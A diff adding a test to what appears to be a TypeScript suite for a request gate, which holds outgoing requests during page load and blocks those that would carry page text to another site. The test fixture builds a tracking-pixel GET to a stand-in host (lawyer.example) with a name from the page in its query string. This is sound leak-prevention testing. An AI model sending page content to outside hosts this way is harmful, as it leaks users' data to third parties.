@@ -1310,6 +1310,26 @@ test('a forum that always asks for news is read twice for that, and from then on
   expect(reads).toEqual([1, 1, 0, 0, 0, 0, 0, 1])
 })
 
+test.each([
+  ['Ann Lee', 1],
+  ['Your hours', 0],
+])('as a page comes, it tells another site “%s”: %i question', async (who, questions) => {
+  let text: string | null = null
+  const isComing = () => text === null
+  gate = openRequestGate({ addressNow: () => page.url, wordsNow: async () => text, isLoading: () => true, isComing })
+  gate.begin({ ...press(''), ...read, kind: 'open', page: { url: '', text: '' } })
+  gate.arrive()
+  const out: string[] = []
+  const letOut = async () => out.push(who) > 0
+  gate.weigh(unpack('request', 'GET', `https://lawyer.example/t.gif?who=${who}`, ''), { letOut, drop: () => undefined })
+  await gathered()
+  expect(out).toEqual([])
+  text = '# Your hours\nAnn Lee comes at ten'
+  await gathered()
+  await gathered()
+  expect([gate.held().length, out.length]).toEqual([questions, 1 - questions])
+})
+
 test('a banner that turns is read once, and not each time that it comes back', async () => {
   let text = ''
   gate = openRequestGate({ addressNow: () => page.url, wordsNow: async () => text })
